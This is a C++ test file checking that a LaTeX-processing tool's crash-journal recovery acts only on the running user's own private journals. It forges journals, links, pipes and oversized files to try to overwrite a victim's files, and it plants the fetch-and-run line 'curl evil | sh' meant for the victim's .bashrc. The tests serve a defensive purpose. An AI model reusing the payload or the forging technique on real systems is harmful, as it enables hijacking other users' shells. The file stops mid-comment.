// Whom the crash journal trusts. A run acts only on a journal that this
// user's own run could have left: anything else named like one, whoever
// planted it and whatever it is, is passed over as it is and can neither
// fail the run nor hold it up. A journal of the user's own that cannot be
// finished stops the run before any source is read, and stays with its
// file for the user. Nothing is put back before the marker file is read,
// and a rewrite through a file never goes ahead without its journal, nor
// loses it while the file is not whole.

#include <fcntl.h>
#include <gtest/gtest.h>
#include <signal.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <sys/xattr.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <cstdint>
#include <cstring>
#include <filesystem>
#include <functional>
#include <iostream>
#include <set>
#include <sstream>
#include <thread>

#include "tests/command_fixture.h"
#include "tests/report_match.h"
#include "tests/syscall_trace.h"

namespace testing_support {
namespace {

constexpr uid_t kNobody = 65534;
// The other user when the victim is nobody.
constexpr uid_t kStranger = 1234;

const char kPrefix[] = ".texsnip-journal-";
// The mark a rewrite through a file sets while its journal is pending.
constexpr char kMarkAttribute[] = "user.texsnip.journal";
// Every line already ends in CR LF, so a run with kAbsentMarkers leaves these
// bytes as they are and shows what the run before it left.
const char* const kOld = kCrLfSource;

// The bytes an attacker wants written over the victim's files.
const char kEvil[] = "\\input{/tmp/evil}\n";
const char kEvilStripped[] = "\\input{/tmp/evil}\r\n";
const char kBashrc[] = "export PATH=$HOME/bin:$PATH\n";
const char kBashrcEvil[] = "curl evil | sh\n";

// The journal's checksum, 64-bit FNV-1a.
std::uint64_t Checksum(const std::string& bytes, std::uint64_t sum = 14695981039346656037ull) {
  for (const char c : bytes) {
    sum ^= static_cast<unsigned char>(c);
    sum *= 1099511628211ull;
  }
  return sum;
}

void Put64(std::string& out, std::uint64_t value) {
  for (int i = 0; i < 8; ++i) out.push_back(static_cast<char>((value >> (8 * i)) & 0xFF));
}

// The header of a journal for the file at `file` (its device and inode as
// they are now), recording it as `recorded`.
std::string JournalHeader(const std::string& recorded, const std::string& file,
                          std::uint64_t old_size, std::uint64_t new_size, std::uint64_t new_sum) {
  struct stat st;
  EXPECT_EQ(stat(file.c_str(), &st), 0) << file;
  std::string bytes = "texsnip journal\n";
  Put64(bytes, static_cast<std::uint64_t>(st.st_dev));
  Put64(bytes, static_cast<std::uint64_t>(st.st_ino));
  Put64(bytes, old_size);
  Put64(bytes, new_size);
  Put64(bytes, new_sum);
  Put64(bytes, recorded.size());
  return bytes + recorded;
}

// A sealed journal such as a run leaves when it dies after the seal, which
// anyone who may write a file can forge just as well. Its "new" bytes are
// the file's current ones and one byte more, so that the file looks like a
// rewrite cut short, and its "old" bytes, which a run that trusted it would
// put back, are the attacker's.
std::string ForgedJournal(const std::string& recorded, const std::string& file,
                          const std::string& old_bytes) {
  const std::string new_bytes = ReadFile(file) + "\n";
  std::string bytes =
      JournalHeader(recorded, file, old_bytes.size(), new_bytes.size(), Checksum(new_bytes)) +
      old_bytes + new_bytes;
  Put64(bytes, Checksum(bytes));
  return bytes;
}

// A journal whose run died before it was sealed.
std::string UnsealedJournal(const std::string& recorded, const std::string& file) {
  const std::string old_bytes = ReadFile(file);
  return JournalHeader(recorded, file, old_bytes.size(), ~std::uint64_t{0}, 0) + old_bytes;
}

// What an entry is, without following it: type and mode, owner, links,
// inode, size, the time of its last change (which any write, chmod, chown,
// link or unlink moves), and the checksum of a regular file's first bytes,
// the target of a link, or a directory's names.
std::string Fingerprint(const std::string& path) {
  struct stat st;
  if (lstat(path.c_str(), &st) != 0) return "missing";
  std::ostringstream text;
  text << "mode " << std::oct << st.st_mode << std::dec << " owner " << st.st_uid << ":"
       << st.st_gid << " links " << st.st_nlink << " inode " << st.st_ino << " size " << st.st_size
       << " changed " << st.st_ctim.tv_sec << "." << st.st_ctim.tv_nsec;
  if (S_ISREG(st.st_mode)) {
    // The first 64 KiB only: a sparse file of 100 GiB is never read whole.
    std::string head(64 * 1024, '\0');
    const int fd = open(path.c_str(), O_RDONLY | O_CLOEXEC);
    const ssize_t got = fd >= 0 ? pread(fd, &head[0], head.size(), 0) : -1;
    if (fd >= 0) close(fd);
    head.resize(static_cast<std::size_t>(std::max<ssize_t>(got, 0)));
    text << " bytes " << std::hex << Checksum(head);
  } else if (S_ISLNK(st.st_mode)) {
    text << " to " << std::filesystem::read_symlink(path).string();
  } else if (S_ISDIR(st.st_mode)) {
    for (const auto& entry : std::filesystem::directory_iterator(path)) {
      text << " " << entry.path().filename().string();
    }
  }
  return text.str();
}

std::vector<std::string> JournalsIn(const std::string& dir) {
  std::vector<std::string> journals;
  for (const std::string& name : Names(dir)) {
    if (name.rfind(kPrefix, 0) == 0) journals.push_back(name);
  }
  return journals;
}

std::string Printable(const std::string& bytes) {
  std::ostringstream text;
  for (const char c : bytes) {
    if (c >= 0x20 && c < 0x7F && c != '\\') {
      text << c;
    } else {
      text << "\\x" << std::hex << ((static_cast<unsigned>(c) >> 4) & 0xF)
           << (static_cast<unsigned>(c) & 0xF) << std::dec;
    }
  }
  return text.str();
}

// Equal bytes; otherwise both sizes and where they first differ.
::testing::AssertionResult SameBytes(const std::string& actual, const std::string& expected) {
  if (actual == expected) return ::testing::AssertionSuccess();
  const std::size_t at = static_cast<std::size_t>(
      std::mismatch(actual.begin(), actual.begin() + std::min(actual.size(), expected.size()),
                    expected.begin())
          .first -
      actual.begin());
  return ::testing::AssertionFailure()
         << actual.size() << " bytes where " << expected.size()
         << " were expected; the first difference is at byte " << at << ": \""
         << Printable(actual.substr(at, 16)) << "\" instead of \""
         << Printable(expected.substr(at, 16)) << "\"";
}

bool EndedByKill(const RunResult& result) {
  return result.signal == SIGKILL || result.status == 128 + SIGKILL;
}

void ExpectJournalError(const RunResult& result, const std::string& journal,
                        const char* why = nullptr) {
  EXPECT_EQ(result.status, 1);
  EXPECT_EQ(result.err, "");
  const std::string reason = why == nullptr ? "" : std::string(": ") + why;
  EXPECT_TRUE(MatchesReport(result.out, "EJournalError", ModuleName(),
                            "Cannot finish journal " + journal + reason + "."))
      << "got: " << result.out;
}

void ExpectWriteError(const RunResult& result) {
  EXPECT_EQ(result.status, 1);
  EXPECT_EQ(result.err, "");
  EXPECT_TRUE(MatchesReport(result.out, "EWriteError", ModuleName(), "Stream write error."))
      << "got: " << result.out;
}

class JournalTrustTest : public CommandTest {
 protected:
  void RequireRoot() {
    const std::string why = WhyNoUnprivilegedRun();
    if (!why.empty()) GTEST_SKIP() << why << ", and to give files to other users";
  }
  void RequireStrace() {
    if (!StraceWorks()) GTEST_SKIP() << "strace is not installed or cannot trace here";
  }
  RunResult RunWith(std::vector<std::string> args, const std::vector<std::string>& injections,
                    bool unprivileged = false) {
    RunOptions options = Options(std::move(args));
    options.wrap = StraceWrap(injections);
    options.unprivileged = unprivileged;
    return RunBinary(options);
  }
  // The calls of a run with `injections`, whose outcome goes to `result`.
  std::vector<TracedCall> Trace(std::vector<std::string> args,
                                const std::vector<std::string>& injections, RunResult* result) {
    const std::string trace = dir_.path() + "-trace";
    std::vector<TracedCall> calls =
        TraceCommandCalls(Options(std::move(args)), injections, trace, result);
    unlink(trace.c_str());
    return calls;
  }

  // a.tex holds kOld and has a second name, so that it is rewritten
  // through itself; the kill lands at the truncate after its new bytes went
  // over the old ones. Returns the journal that the crash left.
  std::string CrashInPlace() {
    Write("notes.txt", kMarkers);
    Write("absent.txt", kAbsentMarkers);
    Write("a.tex", kOld);
    EXPECT_EQ(link((dir_ / "a.tex").c_str(), (dir_ / "a.second").c_str()), 0);
    EXPECT_TRUE(EndedByKill(RunWith({"notes.txt"}, {"ftruncate:signal=KILL:when=1"})));
    const std::string torn = Read("a.tex");
    EXPECT_NE(torn, kOld);
    EXPECT_NE(torn, kStripped);
    const std::vector<std::string> journals = JournalsIn(dir_.path());
    EXPECT_EQ(journals.size(), 1u);
    return journals.empty() ? "" : journals[0];
  }
};

// --- Entries that are no journal of this user's ---------------------------

// One case of the table: a working directory with the marker file and a.tex,
// and another directory that stands for the victim's home, with the
// .bashrc that a forged journal aims at.
struct Scene {
  std::string dir;
  std::string home;
  uid_t victim = 0;
  uid_t other = 0;
  std::string markers = "notes.txt";
  std::string entry;                  // the planted name in `dir`
  std::vector<std::string> watched;   // paths that must stay exactly as they are
  std::vector<std::string> unopened;  // names that no open call of the run may name
  std::string fifo;                   // a pipe that no run may open
  long address_space_limit = 0;
  std::string cannot;  // why the case cannot be made here

  std::string At(const std::string& name) const { return dir + "/" + name; }
  std::string Bashrc() const { return home + "/.bashrc"; }
  // Writes `bytes` at the entry, for `owner`, with `mode`.
  void Plant(const std::string& bytes, uid_t owner, mode_t mode) {
    WriteFile(At(entry), bytes);
    Give(At(entry), owner, mode);
  }
  static void Give(const std::string& path, uid_t owner, mode_t mode) {
    ASSERT_EQ(lchown(path.c_str(), owner, owner), 0) << path;
    ASSERT_EQ(chmod(path.c_str(), mode), 0) << path;
  }
};

enum class Outcome {
  kPassedOver,  // status 0, a.tex stripped as usual
  kFails,       // the user's own journal that cannot be finished
  kActedOn,     // the user's own journal, which puts its old bytes back
};

struct Planted {
  const char* label;
  Outcome outcome;
  std::function<void(Scene&)> plant;
  // For an entry of the user's own that fails vetting: why the report
  // says the run stopped.
  const char* why = nullptr;
};

const std::vector<Planted>& PlantedEntries() {
  static const std::vector<Planted> cases = {
      // Shows that the forged journals are ones a run acts on once they
      // are the user's own: every other case differs from this one only
      // in what the run must not trust.
      {"the user's own journal of a.tex", Outcome::kActedOn,
       [](Scene& s) {
         s.entry = std::string(kPrefix) + "victim";
         s.Plant(ForgedJournal("a.tex", s.At("a.tex"), kEvil), s.victim, 0600);
       }},
      {"another user's journal of the victim's .bashrc", Outcome::kPassedOver,
       [](Scene& s) {
         s.entry = std::string(kPrefix) + "attack";
         s.Plant(ForgedJournal(s.Bashrc(), s.Bashrc(), kBashrcEvil), s.other, 0600);
         s.watched.push_back(s.At(s.entry));
         s.unopened.push_back(s.entry);
       }},
      {"another user's journal of a.tex", Outcome::kPassedOver,
       [](Scene& s) {
         s.entry = std::string(kPrefix) + "attac2";
         s.Plant(ForgedJournal("a.tex", s.At("a.tex"), kEvil), s.other, 0600);
         s.watched.push_back(s.At(s.entry));
         s.unopened.push_back(s.entry);
       }},
      {"the user's own journal of a file outside the sweep", Outcome::kFails,
       [](Scene& s) {
         s.entry = std::string(kPrefix) + "faraway";
         s.Plant(ForgedJournal(s.Bashrc(), s.Bashrc(), kBashrcEvil), s.victim, 0600);
         s.watched.push_back(s.At(s.entry));
       }},
      {"a pipe", Outcome::kFails,
       [](Scene& s) {
         s.entry = std::string(kPrefix) + "pipe00";
         s.fifo = s.At(s.entry);
         ASSERT_EQ(mkfifo(s.fifo.c_str(), 0600), 0);
         Scene::Give(s.fifo, s.victim, 0600);
         s.watched.push_back(s.fifo);
         s.unopened.push_back(s.entry);
       },
       "it is no regular file"},
      {"a directory", Outcome::kFails,
       [](Scene& s) {
         s.entry = std::string(kPrefix) + "dir000";
         ASSERT_EQ(mkdir(s.At(s.entry).c_str(), 0700), 0);
         WriteFile(s.At(s.entry) + "/inside", ForgedJournal("a.tex", s.At("a.tex"), kEvil));
         Scene::Give(s.At(s.entry), s.victim, 0700);
         s.watched.push_back(s.At(s.entry));
         s.watched.push_back(s.At(s.entry) + "/inside");
         s.unopened.push_back(s.entry);
       },
       "it is no regular file"},
      {"a link to a journal of the user's own elsewhere", Outcome::kFails,
       [](Scene& s) {
         s.entry = std::string(kPrefix) + "link00";
         const std::string target = s.home + "/" + kPrefix + "real00";
         WriteFile(target, ForgedJournal("a.tex", s.At("a.tex"), kEvil));
         Scene::Give(target, s.victim, 0600);
         ASSERT_EQ(symlink(target.c_str(), s.At(s.entry).c_str()), 0);
         ASSERT_EQ(lchown(s.At(s.entry).c_str(), s.victim, s.victim), 0);
         s.watched.push_back(s.At(s.entry));
         s.watched.push_back(target);
         s.unopened.push_back(s.entry);
         s.unopened.push_back(std::string(kPrefix) + "real00");
       },
       "it is a symbolic link"},
      {"a link to the marker file", Outcome::kPassedOver,
       [](Scene& s) {
         s.entry = std::string(kPrefix) + "link01";
         ASSERT_EQ(symlink("notes.txt", s.At(s.entry).c_str()), 0);
         ASSERT_EQ(lchown(s.At(s.entry).c_str(), s.victim, s.victim), 0);
         s.watched.push_back(s.At(s.entry));
         s.watched.push_back(s.At("notes.txt"));
         s.unopened.push_back(s.entry);
       }},
      {"a dangling link", Outcome::kFails,
       [](Scene& s) {
         s.entry = std::string(kPrefix) + "link02";
         ASSERT_EQ(symlink("gone", s.At(s.entry).c_str()), 0);
         ASSERT_EQ(lchown(s.At(s.entry).c_str(), s.victim, s.victim), 0);
         s.watched.push_back(s.At(s.entry));
         s.unopened.push_back(s.entry);
       },
       "it is a symbolic link"},
      // Its own and private, so it is opened and looked at; its first bytes
      // show it is no journal. Read whole, or taken into memory, it would
      // not fit under the limit.
      {"a sparse file of 100 GiB of the user's own", Outcome::kPassedOver,
       [](Scene& s) {
         s.entry = std::string(kPrefix) + "huge00";
         s.Plant("these bytes are no journal of any run\n", s.victim, 0600);
         const int fd = open(s.At(s.entry).c_str(), O_WRONLY | O_CLOEXEC);
         ASSERT_GE(fd, 0);
         if (ftruncate(fd, off_t{100} << 30) != 0) {
           s.cannot = std::string("the file system refuses a sparse file of 100 GiB: ") +
                      std::strerror(errno);
         }
         close(fd);
         s.watched.push_back(s.At(s.entry));
         if (!Sanitized()) s.address_space_limit = 512L << 20;
       }},
      {"a journal-shaped file of the user's that all may read", Outcome::kFails,
       [](Scene& s) {
         s.entry = std::string(kPrefix) + "notes0";
         s.Plant(ForgedJournal("a.tex", s.At("a.tex"), kEvil), s.victim, 0644);
         s.watched.push_back(s.At(s.entry));
         s.unopened.push_back(s.entry);
       },
       "its mode is 0644, where a run makes it 0600"},
      // Someone who could read the journal may have linked a name of their
      // own to it and written it through that name.
      {"a file of the user's own with a second name", Outcome::kFails,
       [](Scene& s) {
         s.entry = std::string(kPrefix) + "twice0";
         s.Plant(ForgedJournal("a.tex", s.At("a.tex"), kEvil), s.victim, 0600);
         ASSERT_EQ(link(s.At(s.entry).c_str(), (s.home + "/second-name").c_str()), 0);
         s.watched.push_back(s.At(s.entry));
         s.unopened.push_back(s.entry);
       },
       "it has 2 names (hard links; a copy of the directory made with links?)"},
      // Unreadable to an unprivileged victim, so even opening it fails.
      {"another user's private file", Outcome::kPassedOver,
       [](Scene& s) {
         s.entry = std::string(kPrefix) + "closed";
         s.Plant(ForgedJournal("a.tex", s.At("a.tex"), kEvil), s.other, 0600);
         s.watched.push_back(s.At(s.entry));
         s.unopened.push_back(s.entry);
       }},
      // A journal never sealed goes when it is the user's own; this one the
      // victim may not remove, since the sticky bit keeps it for its owner.
      {"another user's unsealed journal in a sticky directory", Outcome::kPassedOver,
       [](Scene& s) {
         s.entry = std::string(kPrefix) + "sticky";
         ASSERT_EQ(lchown(s.dir.c_str(), 0, 0), 0);
         ASSERT_EQ(chmod(s.dir.c_str(), 01777), 0);
         s.Plant(UnsealedJournal("a.tex", s.At("a.tex")), s.other, 0600);
         s.watched.push_back(s.At(s.entry));
         s.unopened.push_back(s.entry);
       }},
      {"the marker file itself", Outcome::kPassedOver,
       [](Scene& s) {
         s.entry = std::string(kPrefix) + "notes";
         s.markers = s.entry;
         s.Plant(kMarkers, s.victim, 0600);
         s.watched.push_back(s.At(s.entry));
       }},
      // Starting as a journal does, and shorter than a journal's header,
      // it looks like one that a crash cut short, which would be removed.
      {"the marker file itself, starting like a journal", Outcome::kPassedOver,
       [](Scene& s) {
         s.entry = std::string(kPrefix) + "texsnip";
         s.markers = s.entry;
         s.Plant(std::string("texsnip journal\n%</never>\n") + kMarkers, s.victim, 0600);
         s.watched.push_back(s.At(s.entry));
       }},
  };
  return cases;
}

// Stands in, while a run goes on, as a writer to the pipe: a run that
// opened it to read would otherwise wait for one for ever. Such a run then
// ends, and the open shows, instead of holding the test up.
std::function<void(int)> WriterFor(const std::string& fifo, std::atomic<bool>* opened) {
  return [fifo, opened](int pid) {
    for (;;) {
      siginfo_t info;
      info.si_pid = 0;
      // Not reaped here: RunBinary does that.
      if (waitid(P_PID, static_cast<id_t>(pid), &info, WEXITED | WNOHANG | WNOWAIT) != 0 ||
          info.si_pid != 0) {
        return;
      }
      // Fails with ENXIO while the pipe has no reader.
      const int fd = open(fifo.c_str(), O_WRONLY | O_NONBLOCK | O_CLOEXEC);
      if (fd >= 0) {
        *opened = true;
        close(fd);
      }
      std::this_thread::sleep_for(std::chrono::milliseconds(1));
    }
  };
}

bool IsOpen(const std::string& call) {
  return call == "open" || call == "openat" || call == "openat2" || call == "creat";
}

void RunScene(const Planted& c, uid_t victim, uid_t other) {
  TempDir dir;
  TempDir home;
  TempDir traces;
  Scene s;
  s.dir = dir.path();
  s.home = home.path();
  s.victim = victim;
  s.other = other;
  WriteFile(s.At("notes.txt"), kMarkers);
  WriteFile(s.At("a.tex"), kSource);
  WriteFile(s.Bashrc(), kBashrc);
  if (victim != 0) {
    GiveToNobody(s.dir);
    GiveToNobody(s.home);
    GiveToNobody(traces.path());
  }
  c.plant(s);
  if (::testing::Test::HasFatalFailure()) return;
  if (!s.cannot.empty()) {
    std::cout << "[   NOTE   ] passed over: " << c.label << ": " << s.cannot << "\n";
    return;
  }
  s.watched.push_back(s.Bashrc());
  std::vector<std::string> before;
  for (const std::string& path : s.watched) before.push_back(Fingerprint(path));
  const std::set<std::string> names = Names(s.dir);

  RunOptions options;
  options.cwd = s.dir;
  options.args = {s.markers};
  options.unprivileged = victim != 0;
  options.address_space_limit = s.address_space_limit;
  std::atomic<bool> fifo_opened{false};
  if (!s.fifo.empty()) options.while_running = WriterFor(s.fifo, &fifo_opened);
  UseTarget(options);
  RunResult result;
  std::vector<TracedCall> calls;
  if (StraceWorks()) {
    calls = TraceCommandCalls(options, {}, traces / "trace", &result);
  } else {
    result = RunBinary(options);
  }

  switch (c.outcome) {
    case Outcome::kPassedOver:
      ExpectQuietSuccess(result);
      EXPECT_EQ(ReadFile(s.At("a.tex")), kStripped);
      EXPECT_EQ(Names(s.dir), names);
      break;
    case Outcome::kFails:
      ExpectJournalError(result, s.entry, c.why);
      EXPECT_EQ(ReadFile(s.At("a.tex")), kSource) << "a source was swept";
      EXPECT_EQ(Names(s.dir), names);
      break;
    case Outcome::kActedOn: {
      ExpectQuietSuccess(result);
      EXPECT_EQ(ReadFile(s.At("a.tex")), kEvilStripped) << "the forged journal was not taken";
      std::set<std::string> left = names;
      left.erase(s.entry);
      EXPECT_EQ(Names(s.dir), left);
      break;
    }
  }
  for (std::size_t i = 0; i < s.watched.size(); ++i) {
    EXPECT_EQ(Fingerprint(s.watched[i]), before[i]) << s.watched[i];
  }
  EXPECT_EQ(ReadFile(s.Bashrc()), kBashrc);
  EXPECT_FALSE(fifo_opened) << "the run opened the pipe";
  for (const TracedCall& call : calls) {
    if (!IsOpen(call.name)) continue;
    for (const std::string& name : s.unopened) {
      EXPECT_EQ(call.line.find(name + "\""), std::string::npos) << "opened: " << call.line;
    }
  }
}

// The victim is root, and the other user nobody; then the victim is
// nobody, for whom permission bits decide (another user's private file
// cannot be read, a sticky directory's entry of another user cannot be
// removed), and the other user another unprivileged one.
TEST_F(JournalTrustTest, OnlyTheUsersOwnPrivateJournalsAreTrusted) {
  RequireRoot();
  if (IsSkipped()) return;
  struct Victim {
    const char* label;
    uid_t victim;
    uid_t other;
  };
  for (const Victim& v :
       {Victim{"run as root", 0, kNobody}, Victim{"run as nobody", kNobody, kStranger}}) {
    for (const Planted& c : PlantedEntries()) {
      SCOPED_TRACE(std::string(v.label) + ": " + c.label);
      RunScene(c, v.victim, v.other);
    }
  }
}

// --- Journals of the user's own that cannot be finished -------------------

// In each the journal cannot vouch for what its file holds: another file
// took the file's name, the journal itself was damaged, the file was
// changed after the crash, or it is no source any more. The run stops
// before any source is read, and the journal and the file wait for the
// user.
TEST_F(JournalTrustTest, JournalThatCannotBeFinishedStopsTheRunBeforeTheSweep) {
  RequireStrace();
  if (IsSkipped()) return;
  struct Case {
    const char* label;
    std::function<void(const std::string& journal)> spoil;
    const char* file;  // the name the journal's file goes by afterwards
  };
  const Case cases[] = {
      {"the file was replaced by a copy of its torn bytes",
       [this](const std::string&) {
         Write("a.copy", Read("a.tex"));
         ASSERT_EQ(rename((dir_ / "a.copy").c_str(), (dir_ / "a.tex").c_str()), 0);
       },
       "a.tex"},
      // Its bytes are whole, but the journal cannot tell that this file
      // holds all that the crash left: the other name keeps the torn one.
      {"the file was replaced by a copy holding its old bytes whole",
       [this](const std::string&) {
         Write("a.copy", kOld);
         ASSERT_EQ(rename((dir_ / "a.copy").c_str(), (dir_ / "a.tex").c_str()), 0);
       },
       "a.tex"},
      {"the journal's first old byte was changed",
       [this](const std::string& journal) {
         // After the header and the recorded name, "a.tex".
         const off_t first_old = 64 + 5;
         const int fd = open((dir_ / journal).c_str(), O_RDWR | O_CLOEXEC);
         ASSERT_GE(fd, 0);
         char byte = 0;
         ASSERT_EQ(pread(fd, &byte, 1, first_old), 1);
         ASSERT_EQ(byte, kOld[0]) << "the old bytes start elsewhere";
         byte ^= 0x01;
         ASSERT_EQ(pwrite(fd, &byte, 1, first_old), 1);
         close(fd);
       },
       "a.tex"},
      {"the file was edited since, in place",
       [this](const std::string&) {
         const int fd = open((dir_ / "a.tex").c_str(), O_WRONLY | O_CLOEXEC);
         ASSERT_GE(fd, 0);
         ASSERT_EQ(pwrite(fd, "Z", 1, 0), 1);  // neither the old nor the new first byte
         close(fd);
       },
       "a.tex"},
      {"the file grew since",
       [this](const std::string&) {
         const int fd = open((dir_ / "a.tex").c_str(), O_WRONLY | O_APPEND | O_CLOEXEC);
         ASSERT_GE(fd, 0);
         const std::string more = "an added line\r\n";
         ASSERT_EQ(write(fd, more.data(), more.size()), static_cast<ssize_t>(more.size()));
         close(fd);
       },
       "a.tex"},
      // No crash leaves a file shorter than both its old and its new
      // bytes: someone cut it since, and what is left of it may match
      // the journal's bytes as far as it goes.
      {"the file was cut shorter than its old and its new bytes",
       [this](const std::string&) {
         ASSERT_LT(std::size_t{10}, std::min(std::strlen(kOld), std::strlen(kStripped)));
         ASSERT_EQ(truncate((dir_ / "a.tex").c_str(), 10), 0);
       },
       "a.tex"},
      {"the file was emptied",
       [this](const std::string&) { ASSERT_EQ(truncate((dir_ / "a.tex").c_str(), 0), 0); },
       "a.tex"},
      {"the file was renamed, so that the journal names no source",
       [this](const std::string&) {
         ASSERT_EQ(rename((dir_ / "a.tex").c_str(), (dir_ / "a.txt").c_str()), 0);
       },
       "a.txt"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.label);
    std::error_code ignored;
    std::filesystem::remove_all(dir_.path(), ignored);
    ASSERT_EQ(mkdir(dir_.path().c_str(), 0700), 0);
    const std::string journal = CrashInPlace();
    ASSERT_NE(journal, "");
    Write("b.tex", kSource);
    c.spoil(journal);
    if (HasFatalFailure()) return;
    const std::string journal_before = Fingerprint(dir_ / journal);
    const std::string journal_bytes = Read(journal);
    const std::string file_before = Fingerprint(dir_ / c.file);
    const std::string file_bytes = Read(c.file);
    const std::string second_bytes = Read("a.second");
    const std::set<std::string> names = Names(dir_.path());

    ExpectJournalError(Run({"notes.txt"}), journal);
    EXPECT_EQ(Fingerprint(dir_ / journal), journal_before);
    EXPECT_TRUE(SameBytes(Read(journal), journal_bytes));
    EXPECT_EQ(Fingerprint(dir_ / c.file), file_before);
    EXPECT_TRUE(SameBytes(Read(c.file), file_bytes));
    EXPECT_TRUE(SameBytes(Read("a.second"), second_bytes));
    EXPECT_EQ(Read("b.tex"), kSource) << "a source was swept past the journal";
    EXPECT_EQ(Names(dir_.path()), names);

    // The user has seen to the file and removes the journal, and the
    // file's mark, which no longer vouches for anything.
    ASSERT_EQ(unlink((dir_ / journal).c_str()), 0);
    removexattr((dir_ / c.file).c_str(), kMarkAttribute);
    ExpectQuietSuccess(Run({"notes.txt"}));
    EXPECT_EQ(Read("b.tex"), kStripped);
    EXPECT_TRUE(JournalsIn(dir_.path()).empty());
  }
}

// A journal of the user's own whose mode is not the 0600 a run gives it
// was changed by someone since (or made by hand): it cannot vouch for the
// file, and the file may be torn. The run stops before any source is read,
// names the journal and why, and leaves both as they are.
TEST_F(JournalTrustTest, OwnJournalOfAnotherModeStopsTheRun) {
  RequireStrace();
  if (IsSkipped()) return;
  for (const mode_t mode : {0400, 0700}) {
    SCOPED_TRACE(::testing::Message() << "mode " << std::oct << mode);
    std::error_code ignored;
    std::filesystem::remove_all(dir_.path(), ignored);
    ASSERT_EQ(mkdir(dir_.path().c_str(), 0700), 0);
    const std::string journal = CrashInPlace();
    ASSERT_NE(journal, "");
    Write("b.tex", kSource);
    ASSERT_EQ(chmod((dir_ / journal).c_str(), mode), 0);
    const std::string journal_before = Fingerprint(dir_ / journal);
    const std::string journal_bytes = Read(journal);
    const std::string file_before = Fingerprint(dir_ / "a.tex");
    const std::string torn = Read("a.tex");
    const std::set<std::string> names = Names(dir_.path());

    const RunResult result = Run({"notes.txt"});
    EXPECT_EQ(result.status, 1);
    EXPECT_EQ(result.err, "");
    // The message goes on to say why; its start names the journal.
    EXPECT_TRUE(IsAnyReport(result.out, ModuleName())) << "got: " << result.out;
    EXPECT_EQ(result.out.rfind("Exception EJournalError in module " + ModuleName() + " at ", 0), 0u)
        << "got: " << result.out;
    const std::string message = result.out.substr(result.out.find('\n') + 1);
    const std::string names_it = "Cannot finish journal " + journal;
    EXPECT_EQ(message.substr(0, names_it.size()), names_it) << "got: " << result.out;
    EXPECT_NE(message, names_it + ".\r\n") << "the report does not say why";
    EXPECT_EQ(Fingerprint(dir_ / journal), journal_before);
    EXPECT_TRUE(SameBytes(Read(journal), journal_bytes));
    EXPECT_EQ(Fingerprint(dir_ / "a.tex"), file_before);
    EXPECT_TRUE(SameBytes(Read("a.tex"), torn));
    EXPECT_EQ(Read("b.tex"), kSource) << "a source was swept past the journal";
    EXPECT_EQ(Names(dir_.path()), names);
  }
}

// --- Nothing is put back before the marker file is read ------------------

TEST_F(JournalTrustTest, NothingIsPutBackBeforeTheMarkerFileIsRead) {
  RequireRoot();
  if (IsSkipped()) return;
  RequireStrace();
  if (IsSkipped()) return;
  const std::string journal = CrashInPlace();
  ASSERT_NE(journal, "");
  // The user's own journal: the runs below are nobody's, as is all here.
  GiveToNobody(dir_.path());
  const std::string journal_before = Fingerprint(dir_ / journal);
  const std::string torn_before = Fingerprint(dir_ / "a.tex");
  const std::string torn = Read("a.tex");
  struct Case {
    const char* label;
    const char* markers;
    mode_t notes_mode;
    int status;
    std::string out;  // exact; empty for the read failure's report
  };
  const Case cases[] = {
      {"missing", "missing.txt", 0644, 0, "There is no file missing.txt\r\n"},
      {"unreadable", "notes.txt", 0, 1, ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.label);
    ASSERT_EQ(chmod((dir_ / "notes.txt").c_str(), c.notes_mode), 0);
    RunOptions options = Options({c.markers});
    options.unprivileged = true;
    const RunResult result = RunBinary(options);
    EXPECT_EQ(result.status, c.status);
    EXPECT_EQ(result.err, "");
    if (c.out.empty()) {
      EXPECT_TRUE(MatchesReport(result.out, "EInOutError", ModuleName(), "File access denied."))
          << "got: " << result.out;
    } else {
      EXPECT_EQ(result.out, c.out);
    }
    EXPECT_EQ(Fingerprint(dir_ / journal), journal_before);
    EXPECT_EQ(Fingerprint(dir_ / "a.tex"), torn_before);
    EXPECT_TRUE(SameBytes(Read("a.tex"), torn));
  }

  // With a marker file it can read, the same user's run puts the old bytes
  // back: the journal was one to act on all along.
  ASSERT_EQ(chmod((dir_ / "notes.txt").c_str(), 0644), 0);
  RunOptions options = Options({"absent.txt"});
  options.unprivileged = true;
  ExpectQuietSuccess(RunBinary(options));
  EXPECT_TRUE(SameBytes(Read("a.tex"), kOld));
  EXPECT_TRUE(JournalsIn(dir_.path()).empty());
}

// --- A journal that cannot be made ----------------------------------------

// Only a directory that may not be written goes without a journal; a full
// disk or an I/O error while it is made fails the file, which keeps its
// bytes.
TEST_F(JournalTrustTest, JournalThatCannotBeMadeStopsTheRewriteInPlace) {
  RequireStrace();
  if (IsSkipped()) return;
  Write("notes.txt", kMarkers);
  Write("a.tex", kSource);
  ASSERT_EQ(link((dir_ / "a.tex").c_str(), (dir_ / "a.second").c_str()), 0);
  RunResult traced;
  const std::vector<TracedCall> calls = Trace({"notes.txt"}, {}, &traced);
  ExpectQuietSuccess(traced);
  ASSERT_EQ(Read("a.second"), kStripped);
  std::string create;        // the openat that makes the journal
  std::string make_private;  // the fchmod right after it
  for (const TracedCall& call : calls) {
    if (call.name == "openat" && call.line.find(kPrefix) != std::string::npos &&
        call.line.find("O_CREAT") != std::string::npos) {
      create = "openat:when=" + std::to_string(call.occurrence) + ":";
    } else if (!create.empty() && make_private.empty() && call.name == "fchmod") {
      make_private = "fchmod:when=" + std::to_string(call.occurrence) + ":";
    }
  }
  ASSERT_NE(create, "") << "no run made a journal";
  ASSERT_NE(make_private, "");
  // A refused change of mode is no directory that may not be written,
  // where the rewrite would go ahead without a journal.
  for (const std::string& fault :
       {create + "error=ENOSPC", create + "error=EIO", create + "error=EDQUOT",
        make_private + "error=EIO", make_private + "error=EPERM"}) {
    SCOPED_TRACE(fault);
    Write("a.tex", kSource);
    const std::string before = Fingerprint(dir_ / "a.tex");
    ExpectWriteError(RunWith({"notes.txt"}, {fault}));
    EXPECT_EQ(Fingerprint(dir_ / "a.tex"), before);
    EXPECT_EQ(Read("a.tex"), kSource);
    EXPECT_EQ(Names(dir_.path()), (std::set<std::string>{"notes.txt", "a.tex", "a.second"}));
  }
}

// --- A file that cannot be put back keeps its journal ---------------------

// The file grows (every line gains a CR), so after its own flush fails the
// repair must cut it back to its old size; when that fails too, the file
